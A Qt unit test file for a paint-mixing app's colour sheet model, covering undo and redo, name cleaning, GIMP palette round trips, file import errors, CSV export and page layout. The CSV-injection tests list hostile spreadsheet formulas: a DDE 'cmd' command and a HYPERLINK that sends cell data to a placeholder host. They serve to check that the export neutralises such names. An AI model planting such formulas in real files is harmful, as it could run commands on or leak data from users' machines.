// The mixing sheet's model: its changes and their undo and redo, the names it keeps, its GIMP
// palette read back by the palette reader, its CSV, and its page layout.
#include "mixing/Recipe.h"
#include "workspace/Sheet.h"

#include <QTest>

#include <algorithm>
#include <cstring>
#include <string>
#include <vector>

Q_DECLARE_METATYPE(TColor)

using workspace::Sheet;
using workspace::SheetEntry;

namespace {

using Entries = std::vector<SheetEntry>;

const TColor kOchre = TColor::FromRgb(200, 120, 40);
const TColor kBlue = TColor::FromRgb(30, 90, 210);
const TColor kGrey = TColor::FromRgb(128, 128, 128);

// A byte source over `text`, handing it out in pieces of `piece` bytes.
palettefiles::ByteSource Bytes(std::string text, std::size_t piece = 7) {
    auto position = std::make_shared<std::size_t>(0);
    return [text = std::move(text), position, piece](char* buffer, std::size_t size) {
        const std::size_t count = std::min({size, piece, text.size() - *position});
        std::memcpy(buffer, text.data() + *position, count);
        *position += count;
        return static_cast<std::ptrdiff_t>(count);
    };
}

QByteArray Printable(const Entries& entries) {
    QByteArray text;
    for (const SheetEntry& entry : entries) {
        text += QByteArray::fromStdString(mixing::HexText(entry.color) + " '" + entry.name + "'; ");
    }
    return text;
}

} // namespace

class TestSheetModel : public QObject {
    Q_OBJECT

private slots:
    void changesUndoAndRedo();
    void changesThatChangeNothingAreNotRecorded();
    void modifiedFollowsUndoBackToTheSave();
    void sheetNames_data();
    void sheetNames();
    void ownTubeNames_data();
    void ownTubeNames();
    void gimpPaletteWrittenAsGimpWritesIt();
    void gimpPaletteReadsBackTheSame();
    void sourcesKeptWrittenAndReadBack();
    void openingReportsWhatItCouldNotUse_data();
    void openingReportsWhatItCouldNotUse();
    void openingNamesSkippedSwatchesAsSwatches();
    void openingKeepsAtMostTheSheetsColours();
    void csvIsTintavoMixCsv();
    void csvNamesAreNeverFormulas_data();
    void csvNamesAreNeverFormulas();
    void paintLines_data();
    void paintLines();
    void pageGrid_data();
    void pageGrid();
};

// Every change, then undo back to the start and redo to the end: each step restores the sheet
// exactly as it was, and the focus stays on the entry concerned.
void TestSheetModel::changesUndoAndRedo() {
    Sheet sheet;
    QVERIFY(!sheet.CanUndo() && !sheet.CanRedo() && !sheet.Focus());
    std::vector<Entries> states{sheet.Entries()};
    std::vector<std::size_t> focus;
    const auto step = [&](bool changed, std::size_t expectedFocus) {
        QVERIFY(changed);
        QCOMPARE(sheet.Focus(), std::optional(expectedFocus));
        states.push_back(sheet.Entries());
        focus.push_back(expectedFocus);
    };

    step(sheet.Add(kOchre), 0);
    step(sheet.Add(kBlue), 1);
    step(sheet.Add(kGrey, "Storm grey"), 2);
    QCOMPARE(sheet.Entries(),
             (Entries{{kOchre, "#C87828"}, {kBlue, "#1E5AD2"}, {kGrey, "Storm grey"}}));
    step(sheet.Rename(1, "Ultramarine"), 1);
    step(sheet.MoveUp(2), 1);
    QCOMPARE(sheet.Entries(),
             (Entries{{kOchre, "#C87828"}, {kGrey, "Storm grey"}, {kBlue, "Ultramarine"}}));
    step(sheet.MoveDown(0), 1);
    QCOMPARE(sheet.Entries(),
             (Entries{{kGrey, "Storm grey"}, {kOchre, "#C87828"}, {kBlue, "Ultramarine"}}));
    step(sheet.Remove(1), 1);
    QCOMPARE(sheet.Entries(), (Entries{{kGrey, "Storm grey"}, {kBlue, "Ultramarine"}}));
    step(sheet.Remove(1), 0); // the last entry: the focus moves to the one before
    QVERIFY(sheet.Remove(0));
    QVERIFY(sheet.Empty());
    QVERIFY(!sheet.Focus()); // nothing left to select
    states.push_back(sheet.Entries());

    // Back to the start: each undo restores the sheet before the change.
    for (std::size_t i = states.size() - 1; i > 0; --i) {
        QVERIFY(sheet.Undo());
        QVERIFY2(sheet.Entries() == states[i - 1],
                 Printable(sheet.Entries()) + " after undoing change " + QByteArray::number(i));
    }
    QVERIFY(!sheet.CanUndo() && !sheet.Undo());
    // Forward again: each redo gives the sheet after the change, focused as it was.
    for (std::size_t i = 1; i < states.size(); ++i) {
        QVERIFY(sheet.Redo());
        QCOMPARE(sheet.Entries(), states[i]);
        if (i <= focus.size()) {
            QCOMPARE(sheet.Focus(), std::optional(focus[i - 1]));
        }
    }
    QVERIFY(!sheet.CanRedo() && !sheet.Redo());

    // Undoing a move focuses the moved entry at its old place; a new change drops the redo.
    Sheet moves;
    moves.Add(kOchre);
    moves.Add(kBlue);
    moves.Add(kGrey);
    moves.MoveUp(2);
    QVERIFY(moves.Undo());
    QCOMPARE(moves.Focus(), std::optional<std::size_t>(2));
    QVERIFY(moves.Undo()); // the grey's adding
    QCOMPARE(moves.Focus(), std::optional<std::size_t>(1));
    QVERIFY(moves.CanRedo());
    moves.Rename(0, "Ochre");
    QVERIFY(!moves.CanRedo());
    QCOMPARE(moves.Entries(), (Entries{{kOchre, "Ochre"}, {kBlue, "#1E5AD2"}}));
}

void TestSheetModel::changesThatChangeNothingAreNotRecorded() {
    Sheet sheet(Entries{{kOchre, "Ochre"}, {kBlue, "Blue"}});
    QVERIFY(!sheet.Modified());
    QVERIFY(!sheet.MoveUp(0));
    QVERIFY(!sheet.MoveDown(1));
    QVERIFY(!sheet.MoveDown(5));
    QVERIFY(!sheet.Remove(2));
    QVERIFY(!sheet.Rename(2, "x"));
    QVERIFY(!sheet.Rename(0, "  Ochre\t")); // the same sheet name
    QVERIFY(!sheet.CanUndo());
    QVERIFY(!sheet.Modified());

    // A full sheet takes no more colours.
    Sheet full(Entries(workspace::kMaxSheetEntries, SheetEntry{kGrey, "g"}));
    QVERIFY(full.Full());
    QVERIFY(!full.Add(kOchre));
    QCOMPARE(full.Size(), workspace::kMaxSheetEntries);
    QVERIFY(full.Remove(0));
    QVERIFY(full.Add(kOchre));
    QCOMPARE(full.Entries().back(), (SheetEntry{kOchre, "#C87828"}));
}

void TestSheetModel::modifiedFollowsUndoBackToTheSave() {
    Sheet sheet;
    QVERIFY(!sheet.Modified());
    sheet.Add(kOchre);
    QVERIFY(sheet.Modified());
    QVERIFY(sheet.Undo());
    QVERIFY(!sheet.Modified()); // back to the sheet as it started
    QVERIFY(sheet.Redo());
    QVERIFY(sheet.Modified());
    sheet.MarkSaved();
    QVERIFY(!sheet.Modified());
    sheet.Add(kBlue);
    QVERIFY(sheet.Modified());
    QVERIFY(sheet.Undo());
    QVERIFY(!sheet.Modified()); // as saved
    QVERIFY(sheet.Undo());
    QVERIFY(sheet.Modified()); // before the save
    // A change after undoing to the saved sheet, then undone: still as saved.
    QVERIFY(sheet.Redo());
    sheet.Rename(0, "Ochre");
    QVERIFY(sheet.Modified());
    QVERIFY(sheet.Undo());
    QVERIFY(!sheet.Modified());
    // Undoing to the saved sheet, then another change: no longer as saved.
    sheet.Add(kGrey);
    QVERIFY(sheet.Undo());
    sheet.Add(kGrey);
    QVERIFY(sheet.Modified());
}

void TestSheetModel::sheetNames_data() {
    QTest::addColumn<QByteArray>("given");
    QTest::addColumn<QByteArray>("kept");
    QTest::newRow("plain") << QByteArray("Burnt sienna") << QByteArray("Burnt sienna");
    QTest::newRow("tab") << QByteArray("Burnt\tsienna") << QByteArray("Burnt sienna");
    QTest::newRow("lines") << QByteArray("Sky\nblue\r\nat\rdusk") << QByteArray("Sky blue at dusk");
    QTest::newRow("unicode line breaks")
        << QByteArray("a\u2028b\u2029c\u0085d\vf\fg") << QByteArray("a b c d f g");
    QTest::newRow("spaces") << QByteArray("  Storm   grey \t ") << QByteArray("Storm grey");
    QTest::newRow("non-ASCII") << QByteArray("Café crème 赤 ☕") << QByteArray("Café crème 赤 ☕");
    QTest::newRow("escape") << QByteArray("\x1b[31mred\x07") << QByteArray("?[31mred?");
    QTest::newRow("bidi override") << QByteArray("abc\u202Edef") << QByteArray("abc?def");
    QTest::newRow("not UTF-8") << QByteArray("Caf\xe9") << QByteArray("Caf?");
    QTest::newRow("NUL") << QByteArray("a\0b", 3) << QByteArray("a?b");
    QTest::newRow("empty") << QByteArray("") << QByteArray("");
    QTest::newRow("only breaks") << QByteArray("\n\t\r\n") << QByteArray("");
    // Cut to 200 bytes at a character's start: 66 three-byte characters are 198 bytes.
    QTest::newRow("long") << QByteArray("赤").repeated(100) << QByteArray("赤").repeated(66);
    QTest::newRow("long, cut before a space")
        << QByteArray("x").repeated(199) + " yz" << QByteArray("x").repeated(199);
}

void TestSheetModel::sheetNames() {
    QFETCH(QByteArray, given);
    QFETCH(QByteArray, kept);
    QCOMPARE(QByteArray::fromStdString(workspace::SheetName(given.toStdString())), kept);
    Sheet sheet;
    sheet.Add(kOchre, given.toStdString());
    QCOMPARE(QByteArray::fromStdString(sheet.Entries()[0].name), kept);
}

// An own tube's name goes into the recipes' CSV as it is: never a formula, a quote or a
// comma, and never empty.
void TestSheetModel::ownTubeNames_data() {
    QTest::addColumn<QByteArray>("given");
    QTest::addColumn<QByteArray>("kept");
    QTest::newRow("plain") << QByteArray("My sienna") << QByteArray("My sienna");
    QTest::newRow("formula") << QByteArray("=HYPERLINK(1)") << QByteArray("HYPERLINK(1)");
    QTest::newRow("signs and spaces") << QByteArray(" +-@ = blue") << QByteArray("blue");
    QTest::newRow("comma and quotes")
        << QByteArray("Sienna, \"mine\",") << QByteArray("Sienna mine");
    QTest::newRow("sign inside kept") << QByteArray("Blue-green") << QByteArray("Blue-green");
    QTest::newRow("lines") << QByteArray("Deep\nred") << QByteArray("Deep red");
    QTest::newRow("nothing left") << QByteArray("=\"+,") << QByteArray("own tube");
    QTest::newRow("empty") << QByteArray("") << QByteArray("own tube");
}

void TestSheetModel::ownTubeNames() {
    QFETCH(QByteArray, given);
    QFETCH(QByteArray, kept);
    QCOMPARE(QByteArray::fromStdString(workspace::OwnTubeName(given.toStdString())), kept);
}

void TestSheetModel::gimpPaletteWrittenAsGimpWritesIt() {
    Sheet sheet;
    sheet.Add(kOchre);
    sheet.Add(TColor::FromRgb(0, 5, 255), "Deep\tblue\nsea");
    sheet.Add(kGrey, "");
    QCOMPARE(QByteArray::fromStdString(workspace::GimpPalette(sheet, "Sunset\nstudy")),
             QByteArray("GIMP Palette\n"
                        "Name: Sunset study\n"
                        "Columns: 3\n"
                        "# Mixing sheet from Tintavo: R G B and the colour's name\n"
                        "200 120  40\t#C87828\n"
                        "  0   5 255\tDeep blue sea\n"
                        "128 128 128\n"));
    // An empty sheet is still a palette, with a name.
    QCOMPARE(QByteArray::fromStdString(workspace::GimpPalette(Sheet(), "")),
             QByteArray("GIMP Palette\nName: Mixing sheet\nColumns: 1\n"
                        "# Mixing sheet from Tintavo: R G B and the colour's name\n"));
}

// Whatever the names were, the palette reader gives back the sheet's entries, as tintavo-mix,
// GIMP and the others read them.
void TestSheetModel::gimpPaletteReadsBackTheSame() {
    Sheet sheet;
    const char* names[] = {"Burnt orange",
                           "Line\nbreak",
                           "Tab\there",
                           "Café crème ☕ 赤",
                           "#C87828",
                           "12 34 56",
                           "",
                           "  spaced ",
                           "\x1b[2Jclear",
                           "Olive, \"bright\"",
                           "right\u202Eto left"};
    int channel = 0;
    for (const char* name : names) {
        sheet.Add(TColor::FromRgb(channel, 255 - channel, channel / 2), name);
        channel += 23;
    }
    const workspace::OpenedSheet opened =
        workspace::ReadSheet(Bytes(workspace::GimpPalette(sheet, "Round trip")));
    QCOMPARE(QByteArray::fromStdString(opened.error), QByteArray());
    QVERIFY(opened.gimp);
    QVERIFY(opened.skipped.empty());
    QVERIFY2(opened.entries == sheet.Entries(), Printable(opened.entries));
    QCOMPARE(QByteArray::fromStdString(workspace::LeftOutReport(opened)), QByteArray());
}

// A colour picked from a picture keeps its picture and spot through undo and redo, in its
// file (a comment right above it, which GIMP and the others skip) and when the file is read
// again; a comment of another form, or not right above a colour, is no source.
void TestSheetModel::sourcesKeptWrittenAndReadBack() {
    Sheet sheet;
    sheet.Add(kOchre, workspace::SheetSource{"EveningGlow.jpg", 1203, 455});
    sheet.Add(kBlue);
    sheet.Add(kGrey, workspace::SheetSource{"two\nlines.png", 0, 7});
    QCOMPARE(sheet.Entries()[0].name, std::string("#C87828"));
    QVERIFY(!sheet.Entries()[1].source);
    QCOMPARE(sheet.Entries()[2].source->picture, std::string("two lines.png"));
    sheet.Remove(0);
    sheet.Undo();
    QCOMPARE(sheet.Entries()[0].source, (workspace::SheetSource{"EveningGlow.jpg", 1203, 455}));

    const std::string text = workspace::GimpPalette(sheet, "Sources");
    QVERIFY(text.ends_with("# picked at 1203, 455 of EveningGlow.jpg\n200 120  40\t#C87828\n"
                           " 30  90 210\t#1E5AD2\n"
                           "# picked at 0, 7 of two lines.png\n128 128 128\t#808080\n"));
    const workspace::OpenedSheet opened = workspace::ReadSheet(Bytes(text));
    QVERIFY2(opened.entries == sheet.Entries(), Printable(opened.entries));

    const workspace::OpenedSheet other = workspace::ReadSheet(
        Bytes("GIMP Palette\n# picked at 1, 2 of a.png\n\n1 2 3\tgap\n# picked at -1, 2 of a.png\n"
              "1 2 3\tnegative\n# picked at 1, 2 of \n1 2 3\tno name\n# a note\n1 2 3\tnote\n"));
    QCOMPARE(other.entries.size(), std::size_t{4});
    for (const SheetEntry& entry : other.entries) {
        QVERIFY2(!entry.source, entry.name.c_str());
    }
}

void TestSheetModel::openingReportsWhatItCouldNotUse_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QByteArray>("error");
    QTest::addColumn<int>("colours");
    QTest::addColumn<QByteArray>("report");
    QTest::newRow("JSON") << QByteArray("{\"colors\": []}\n")
                          << QByteArray("This is not a palette file (it looks like JSON).") << 0
                          << QByteArray();
    QTest::newRow("binary") << QByteArray("\x89PNG\r\n\x1a\n\0\0\0", 11)
                            << QByteArray("This is not a palette file (it looks like binary data, "
                                          "not text).")
                            << 0 << QByteArray();
    QTest::newRow("ZIP") << QByteArray("PK\x03\x04rest")
                         << QByteArray("This is not a palette file (it looks like a ZIP archive).")
                         << 0 << QByteArray();
    QTest::newRow("bad lines") << QByteArray("GIMP Palette\nName: x\n200 120 40\tOchre\n"
                                             "300 0 0\tToo red\nSky blue\n1 2 3\n")
                               << QByteArray() << 2
                               << QByteArray("Line 4: channel '300' is out of range 0..255\n"
                                             "Line 5: 'Sky blue' is not a colour line: it needs "
                                             "three numbers R G B and an optional name\n");
    QByteArray many("GIMP Palette\n");
    for (int i = 0; i < 23; ++i) {
        many += "bad line\n";
    }
    many += "1 2 3\n";
    QTest::newRow("many bad lines")
        << many << QByteArray() << 1 << QByteArray("and 3 more lines that are not colours.\n");
    // Other formats open too (not as GIMP palettes: the window then saves them elsewhere).
    QTest::newRow("a list") << QByteArray("#C87828\n30,90,210\n") << QByteArray() << 2
                            << QByteArray();
    QTest::newRow("empty palette")
        << QByteArray("GIMP Palette\nName: x\n") << QByteArray() << 0 << QByteArray();
}

void TestSheetModel::openingNamesSkippedSwatchesAsSwatches() {
    // A Photoshop swatch file (version 1): an RGB swatch, then a CMYK one that is skipped.
    const auto word = [](int value) {
        return std::string{char(value >> 8 & 0xFF), char(value & 0xFF)};
    };
    const std::string file = word(1) + word(2) + word(0) + word(0xFFFF) + word(0x8000) + word(0) +
                             word(0) + word(2) + word(0) + word(0xFFFF) + word(0) + word(0);
    const workspace::OpenedSheet opened = workspace::ReadSheet(Bytes(file));
    QCOMPARE(opened.entries.size(), std::size_t(1));
    const QByteArray shown = QByteArray::fromStdString(workspace::LeftOutReport(opened));
    QVERIFY2(shown.startsWith("Swatch 2 is CMYK") && !shown.contains("Line"), shown);
}

void TestSheetModel::openingReportsWhatItCouldNotUse() {
    QFETCH(QByteArray, file);
    QFETCH(QByteArray, error);
    QFETCH(int, colours);
    QFETCH(QByteArray, report);
    const workspace::OpenedSheet opened = workspace::ReadSheet(Bytes(file.toStdString()));
    QCOMPARE(QByteArray::fromStdString(opened.error), error);
    QCOMPARE(opened.entries.size(), std::size_t(colours));
    const QByteArray shown = QByteArray::fromStdString(workspace::LeftOutReport(opened));
    QVERIFY2(shown.endsWith(report), shown);
    if (report.isEmpty()) {
        QCOMPARE(shown, QByteArray());
    }

    // A source that fails opens nothing.
    bool first = true;
    const workspace::OpenedSheet failed = workspace::ReadSheet(
        [&, text = file.toStdString()](char* buffer, std::size_t size) -> std::ptrdiff_t {
            if (!first) {
                return -1;
            }
            first = false;
            const std::size_t count = std::min(size, text.size());
            std::memcpy(buffer, text.data(), count);
            return static_cast<std::ptrdiff_t>(count);
        });
    if (error.isEmpty()) {
        QCOMPARE(QByteArray::fromStdString(failed.error),
                 QByteArray("The file could not be read to its end."));
        QVERIFY(failed.entries.empty());
    }
}

void TestSheetModel::openingKeepsAtMostTheSheetsColours() {
    std::string file = "GIMP Palette\n";
    for (std::size_t i = 0; i < workspace::kMaxSheetEntries + 25; ++i) {
        // Appended, not added up: GCC 12 at -O3 takes operator+ on temporaries for an
        // overlapping copy (-Werror=restrict, GCC bug 105329).
        file.append(std::to_string(i % 256))
            .append(" 0 0\tc")
            .append(std::to_string(i))
            .append("\n");
    }
    const workspace::OpenedSheet opened = workspace::ReadSheet(Bytes(file, 4096));
    QCOMPARE(opened.entries.size(), workspace::kMaxSheetEntries);
    // The expected name appended too (GCC bug 105329, above).
    const std::string last =
        std::string("c").append(std::to_string(workspace::kMaxSheetEntries - 1));
    QCOMPARE(opened.entries.back().name, last);
    QCOMPARE(opened.leftOut, std::size_t(25));
    QCOMPARE(QByteArray::fromStdString(workspace::LeftOutReport(opened)),
             QByteArray("A sheet holds 1000 colours: the 25 after them were left out.\n"));
}

// The CSV of tintavo-mix's reference (docs/tintavo-mix.md), byte for byte: CRLF, names always
// quoted with their quotes doubled, tabs kept, empty cells for hidden paints.
void TestSheetModel::csvIsTintavoMixCsv() {
    Sheet sheet;
    sheet.Add(TColor::FromRgb(255, 128, 0), "Burnt orange");
    sheet.Add(kGrey, "Storm grey");
    sheet.Add(TColor::FromRgb(0, 0, 0), "");
    sheet.Add(TColor::FromRgb(200, 200, 50), "Olive, \"bright\"");
    QCOMPARE(QByteArray::fromStdString(workspace::SheetCsv(sheet, 10)),
             QByteArray("name,hex,red,green,blue,quality,primary_paint,primary_parts,"
                        "secondary_paint,secondary_parts,black_parts,only_black,white_parts\r\n"
                        "\"Burnt orange\",#FF8000,255,128,0,10,red,5,yellow,5,,false,\r\n"
                        "\"Storm grey\",#808080,128,128,128,10,,,,,1.66,false,5\r\n"
                        "\"\",#000000,0,0,0,10,,,,,10,true,\r\n"
                        "\"Olive, \"\"bright\"\"\",#C8C832,200,200,50,10,,,yellow,6,0.71,false,"
                        "2\r\n"));
    // At another quality the parts follow it.
    const QByteArray at100 = QByteArray::fromStdString(workspace::SheetCsv(sheet, 100));
    QVERIFY2(at100.contains("\"Storm grey\",#808080,128,128,128,100,,,,,16.6,false,50\r\n"), at100);
}

// A name that a spreadsheet would evaluate is exported as text: an apostrophe first, inside
// its quotes. The sheet's own rules apply first (spaces and tabs at the start go).
void TestSheetModel::csvNamesAreNeverFormulas_data() {
    QTest::addColumn<QString>("name");
    QTest::addColumn<QByteArray>("field");
    QTest::newRow("a link")
        << R"x(=HYPERLINK("http://example.invalid/?x="&A1,"click"))x"
        << QByteArray(R"x("'=HYPERLINK(""http://example.invalid/?x=""&A1,""click"")")x");
    QTest::newRow("a command") << "=cmd|' /C calc'!A0" << QByteArray(R"x("'=cmd|' /C calc'!A0")x");
    QTest::newRow("plus") << "+1+2" << QByteArray(R"x("'+1+2")x");
    QTest::newRow("minus") << "-3+4" << QByteArray(R"x("'-3+4")x");
    QTest::newRow("at") << "@SUM(A1:A2)" << QByteArray(R"x("'@SUM(A1:A2)")x");
    QTest::newRow("after a tab and spaces") << "\t  =1+1" << QByteArray(R"x("'=1+1")x");
    QTest::newRow("a sign alone") << "-" << QByteArray(R"x("-")x");
    QTest::newRow("later in the name") << "Cost=1" << QByteArray(R"x("Cost=1")x");
    QTest::newRow("an apostrophe of its own") << "'quoted" << QByteArray(R"x("'quoted")x");
}

void TestSheetModel::csvNamesAreNeverFormulas() {
    QFETCH(QString, name);
    QFETCH(QByteArray, field);
    Sheet sheet;
    sheet.Add(TColor::FromRgb(255, 128, 0), name.toStdString());
    const QByteArray csv = QByteArray::fromStdString(workspace::SheetCsv(sheet, 10));
    QCOMPARE(csv.mid(csv.indexOf("\r\n") + 2),
             field + ",#FF8000,255,128,0,10,red,5,yellow,5,,false,\r\n");
}

void TestSheetModel::paintLines_data() {
    QTest::addColumn<TColor>("color");
    QTest::addColumn<int>("quality");
    QTest::addColumn<QString>("separator");
    QTest::addColumn<QStringList>("lines");
    QTest::newRow("ochre") << TColor::FromRgb(140, 100, 40) << 10 << "."
                           << QStringList{"primary red: 2 parts", "secondary yellow: 2 parts",
                                          "black: 1.50 parts", "white: 2 parts"};
    QTest::newRow("ochre, decimal comma")
        << TColor::FromRgb(140, 100, 40) << 10 << ","
        << QStringList{"primary red: 2 parts", "secondary yellow: 2 parts", "black: 1,50 parts",
                       "white: 2 parts"};
    QTest::newRow("black") << TColor::FromRgb(0, 0, 0) << 30 << "."
                           << QStringList{"black: 30 parts (only black)"};
    QTest::newRow("one part") << TColor::FromRgb(255, 230, 0) << 10 << "."
                              << QStringList{"primary red: 1 part", "secondary yellow: 9 parts"};
}

void TestSheetModel::paintLines() {
    QFETCH(TColor, color);
    QFETCH(int, quality);
    QFETCH(QString, separator);
    QFETCH(QStringList, lines);
    QStringList shown;
    for (const std::string& line :
         mixing::PaintLines(mixing::WorkOut(color, quality, separator.toStdString()))) {
        shown.append(QString::fromStdString(line));
    }
    QCOMPARE(shown, lines);
}

void TestSheetModel::pageGrid_data() {
    QTest::addColumn<int>("entries");
    QTest::addColumn<int>("columns");
    QTest::addColumn<int>("rows");
    QTest::addColumn<double>("cellHeight");
    // A page 180 wide and 250 high, cells ideally 25 high: ten to a column.
    QTest::newRow("none") << 0 << 1 << 0 << 0.0;
    QTest::newRow("three") << 3 << 1 << 3 << 25.0;
    QTest::newRow("ten") << 10 << 1 << 10 << 25.0;
    QTest::newRow("eleven") << 11 << 2 << 6 << 25.0;
    QTest::newRow("thirty") << 30 << 3 << 10 << 25.0;
    QTest::newRow("thirty-one, lower") << 31 << 3 << 11 << 250.0 / 11;
    QTest::newRow("a thousand") << 1000 << 3 << 334 << 250.0 / 334;
}

void TestSheetModel::pageGrid() {
    QFETCH(int, entries);
    QFETCH(int, columns);
    QFETCH(int, rows);
    QFETCH(double, cellHeight);
    const workspace::PageGrid grid = workspace::SheetPageGrid(std::size_t(entries), 180, 250, 25);
    QCOMPARE(grid.columns, columns);
    QCOMPARE(grid.rows, rows);
    QCOMPARE(grid.cellHeight, cellHeight);
    if (entries > 0) {
        QCOMPARE(grid.cellWidth, 180.0 / columns);
        QVERIFY(grid.rows * grid.cellHeight <= 250 + 1e-9);
        QVERIFY(grid.rows * grid.columns >= entries);
    }
}

QTEST_APPLESS_MAIN(TestSheetModel)
#include "tst_sheetmodel.moc"
